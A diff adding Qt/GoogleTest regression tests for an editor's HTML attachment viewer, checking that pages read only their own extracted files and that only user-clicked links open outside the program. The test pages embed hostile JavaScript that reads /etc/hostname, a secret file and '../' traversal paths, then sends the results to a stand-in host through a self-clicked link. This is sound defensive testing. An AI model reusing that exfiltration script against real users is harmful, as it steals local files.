@@ -1,6 +1,8 @@
-// The HTML view: which attachment it shows, when it takes the editor's place, and that
-// a page finds the pictures kept beside it.
+// The HTML view: which attachment it shows, when it takes the editor's place, that a
+// page finds the pictures kept beside it and reads nothing else, and that only a link
+// the user clicks leaves the program.
 #include "base/codec.h"
+#include "editor/attachment_files.h"
 #include "editor/attachment_pane.h"
 #include "editor/html_view.h"
 #include "frame/app_ini.h"
@@ -10,11 +12,14 @@
 
 #include <QAction>
 #include <QElapsedTimer>
+#include <QGuiApplication>
 #include <QSignalSpy>
+#include <QTest>
 #include <QWebEnginePage>
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
@@ -64,6 +69,41 @@ TEST(HtmlTarget, PagesComeFirstThenPicturesThenDocuments) {
     }
 }
 
+TEST(PageFiles, OnlyTheCopiesMadeForThePageInsideTheirFolder) {
+    const fs::path dir = fs::path(std::getenv("OVK_TEST_TMP") ? std::getenv("OVK_TEST_TMP") : "/tmp") /
+                         "html_view" / "page_files";
+    fs::remove_all(dir);
+    fs::create_directories(dir / "tmp" / "sub");
+    for (const char* name : {"secret.txt", "tmp/page.htm", "tmp/stray.txt", "tmp/图片.gif"})
+        std::ofstream(dir / name) << "x";
+    fs::create_symlink(dir / "secret.txt", dir / "tmp" / "out.gif");
+    fs::create_symlink(dir / "tmp" / "page.htm", dir / "tmp" / "in.htm");
+    const std::string tmp = (dir / "tmp").string() + "/";
+    const PageFiles files({tmp + "page.htm", tmp + "图片.gif", tmp + "out.gif", tmp + "in.htm",
+                           tmp + "sub", tmp + "gone.gif"});
+    const struct {
+        const char* name;
+        const char* found;  // under tmp/, or nullptr
+    } rows[] = {
+        {"page.htm", "page.htm"},
+        {"图片.gif", "图片.gif"},
+        {"in.htm", "page.htm"},  // a link that stays inside
+        {"out.gif", nullptr},    // a link to a file outside
+        {"stray.txt", nullptr},  // in the folder, not made for this page
+        {"../secret.txt", nullptr},
+        {"sub/../page.htm", nullptr},
+        {"sub", nullptr},
+        {"gone.gif", nullptr},
+        {"", nullptr},
+        {".", nullptr},
+        {"..", nullptr},
+    };
+    for (const auto& r : rows)
+        EXPECT_EQ(files.find(r.name),
+                  r.found ? fs::canonical(dir / "tmp" / r.found).string() : std::string())
+            << r.name;
+}
+
 class NoEditor : public ArticleEditor {
 public:
     std::string text;
@@ -98,6 +138,8 @@ protected:
         view_ = std::make_unique<THtmlView>(*pane_);
         view_->setEditor(&editorWidget_);
         view_->showRuler = [this](bool on) { ruler_ = on; };
+        view_->openOutside = [this](const QUrl& url) { opened_.push_back(url); };
+        view_->resize(480, 360);
         action_.setCheckable(true);
     }
 
@@ -110,9 +152,24 @@ protected:
         view_->chooseView(&action_, pending, articleEmpty, kind);
         EXPECT_FALSE(pending);
     }
+    // A page loaded; a navigation the view refused on the way ends as a failed load.
     bool waitForLoad() {
         QSignalSpy loaded(view_.get(), &QWebEngineView::loadFinished);
-        return loaded.wait(20000) && loaded.first().first().toBool();
+        return QTest::qWaitFor(
+            [&] {
+                return std::any_of(loaded.begin(), loaded.end(),
+                                   [](const QList<QVariant>& ok) { return ok.first().toBool(); });
+            },
+            20000);
+    }
+    // The value of `script` once it is no longer empty, as a page's work ends later.
+    QString awaitText(const QString& script) {
+        QString text;
+        QElapsedTimer clock;
+        clock.start();
+        while ((text = evaluate(script).toString()).isEmpty() && clock.elapsed() < 20000)
+            QTest::qWait(50);
+        return text;
     }
     QVariant evaluate(const QString& script) {
         QVariant result;
@@ -138,6 +195,7 @@ protected:
     std::unique_ptr<THtmlView> view_;
     QAction action_;
     bool ruler_ = false;
+    std::vector<QUrl> opened_;
 };
 
 TEST_F(HtmlViewTest, PageWithAnEmptyArticleIsShownWithItsPictureBesideIt) {
@@ -154,7 +212,7 @@ TEST_F(HtmlViewTest, PageWithAnEmptyArticleIsShownWithItsPictureBesideIt) {
     EXPECT_TRUE(editorWidget_.isHidden());
     EXPECT_FALSE(ruler_);
     EXPECT_TRUE(fs::exists(dir_ + "tmp/dot.gif"));
-    EXPECT_EQ(view_->url().toLocalFile().toStdString(), dir_ + "tmp/页面.htm");
+    EXPECT_EQ(view_->url().path().toStdString(), "/页面.htm");
     ASSERT_TRUE(waitForLoad());
     EXPECT_EQ(view_->title().toStdString(), "收藏的页面");
     EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('p').naturalWidth")).toInt(), 1);
@@ -197,6 +255,122 @@ TEST_F(HtmlViewTest, AutomaticChoiceKeepsTheEditorWhereItShould) {
     bool pending = false;
     view_->chooseView(&action_, pending, true, KindPlain);
     EXPECT_TRUE(view_->viewOn());
+}
+
+// The page of the fault: its script reads files of this computer and hands what it read
+// out through a link it makes and clicks itself.
+TEST_F(HtmlViewTest, APageReadsOnlyTheFilesExtractedForIt) {
+    std::ofstream(dir_ + "secret.txt") << "secret";     // beside the temporary folder
+    std::ofstream(dir_ + "tmp/stray.txt") << "stray";  // another title's copy
+    attach("page.htm",
+           "<html><head><title>page</title></head><body><img id=p src=\"dot.gif\">"
+           "<a id=rel href=\"other.htm\">other</a><script>"
+           "function read(url) { return new Promise(function(done) {"
+           "  var x = new XMLHttpRequest();"
+           "  x.onload = function() { done(x.responseText); };"
+           "  x.onerror = function() { done(''); };"
+           "  try { x.open('GET', url); x.send(); } catch (e) { done(''); } }); }"
+           "Promise.all(['file:///etc/hostname', 'file://" + dir_ + "secret.txt',"
+           "  '../secret.txt', '%2e%2e/secret.txt', 'stray.txt', 'other.htm'].map(read))"
+           ".then(function(r) { window.reads = JSON.stringify(r);"
+           "  var a = document.createElement('a');"
+           "  a.href = 'https://example.invalid/?d=' + encodeURIComponent(r.join('|'));"
+           "  document.body.appendChild(a); a.click(); });"
+           "</script></body></html>");
+    attach("dot.gif", kGif);
+    attach("other.htm", "<html><head><title>other</title></head></html>");
+    choose(true);
+    ASSERT_TRUE(waitForLoad());
+    EXPECT_EQ(awaitText(QStringLiteral("window.reads || ''")).toStdString(),
+              R"(["","","","","","<html><head><title>other</title></head></html>"])");
+    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('p').naturalWidth")).toInt(), 1);
+    QTest::qWait(1000);  // the made link's click has had its time
+    EXPECT_TRUE(opened_.empty()) << opened_.front().toString().toStdString();
+
+    // Its own relative link still leads to its neighbour.
+    evaluate(QStringLiteral("document.getElementById('rel').click()"));
+    ASSERT_TRUE(waitForLoad());
+    EXPECT_EQ(view_->title(), QStringLiteral("other"));
+}
+
+// The user's clicks reach the page only where it is drawn: under X.
+TEST_F(HtmlViewTest, OnlyALinkTheUserClicksLeavesTheProgram) {
+    if (QGuiApplication::platformName() != QLatin1String("xcb"))
+        GTEST_SKIP() << "run under X by the html_view_xvfb script test";
+    attach("page.htm",
+           "<html><body style='margin:0'>"
+           "<a id=out href='https://example.invalid/out' style='display:block;height:40px'>out</a>"
+           "<a id=blank href='https://example.invalid/blank' target=_blank "
+           "  style='display:block;height:40px'>blank</a>"
+           "<a id=swap href='https://example.invalid/swap' style='display:block;height:40px'>swap</a>"
+           "<a id=file href='file:///etc/hostname' style='display:block;height:40px'>file</a>"
+           "<script>"
+           "var made = document.createElement('a'); made.href = 'https://example.invalid/?d=made';"
+           "document.body.appendChild(made);"
+           "document.getElementById('swap').onclick = function(e) {"
+           "  e.preventDefault(); made.click(); };"
+           "onload = function() { setTimeout(function() {"
+           "  made.click(); document.getElementById('out').click();"
+           "  window.open('https://example.invalid/?d=popup');"
+           "  location.href = 'https://example.invalid/?d=moved'; window.tried = 'yes'; }); };"
+           "</script></body></html>");
+    choose(true);
+    ASSERT_TRUE(waitForLoad());
+    EXPECT_EQ(awaitText(QStringLiteral("window.tried || ''")), QStringLiteral("yes"));
+    QTest::qWait(1000);  // the scripted clicks have had their time
+    EXPECT_TRUE(opened_.empty()) << opened_.front().toString().toStdString();
+
+    QWidget* input = view_->focusProxy();
+    ASSERT_NE(input, nullptr);
+    const struct {
+        const char* id;
+        const char* opened;  // nullptr: nothing
+    } rows[] = {
+        {"out", "https://example.invalid/out"},
+        {"blank", "https://example.invalid/blank"},  // meant for a new window
+        {"swap", nullptr},                           // the page clicks another link
+        {"file", nullptr},
+    };
+    for (const auto& r : rows) {
+        const QString id = QString::fromLatin1(r.id);
+        const QPoint at(
+            evaluate("(function(r) { return r.left + r.width / 2; })"
+                     "(document.getElementById('" + id + "').getBoundingClientRect())")
+                .toInt(),
+            evaluate("(function(r) { return r.top + r.height / 2; })"
+                     "(document.getElementById('" + id + "').getBoundingClientRect())")
+                .toInt());
+        QSignalSpy hovered(view_->page(), &QWebEnginePage::linkHovered);
+        QTest::mouseMove(input, at);
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&] { return !hovered.isEmpty() && !hovered.last().first().toString().isEmpty(); },
+            10000))
+            << r.id;
+        QTest::mouseClick(input, Qt::LeftButton, {}, at);
+        if (r.opened) {
+            ASSERT_TRUE(QTest::qWaitFor([&] { return !opened_.empty(); }, 10000)) << r.id;
+            EXPECT_EQ(opened_.front().toString().toStdString(), r.opened);
+        } else {
+            QTest::qWait(1000);
+            EXPECT_TRUE(opened_.empty()) << r.id;
+        }
+        opened_.clear();
+        QTest::mouseMove(input, QPoint(400, 300));  // off the links
+    }
+}
+
+// A saved web archive is opened by the engine only as a local file; it runs no script.
+TEST_F(HtmlViewTest, AWebArchiveIsShownWithoutItsScripts) {
+    attach("saved.mht",
+           "From: <Saved>\r\nMIME-Version: 1.0\r\n"
+           "Content-Type: multipart/related; type=\"text/html\"; boundary=\"B\"\r\n\r\n"
+           "--B\r\nContent-Type: text/html; charset=utf-8\r\n"
+           "Content-Location: http://example.invalid/\r\n\r\n"
+           "<html><head><title>archive</title></head><body>saved"
+           "<script>document.title = 'scripted';</script></body></html>\r\n--B--\r\n");
+    choose(true);
+    ASSERT_TRUE(waitForLoad());
+    EXPECT_EQ(view_->title().toStdString(), "archive");
 }
 
 }  // namespace
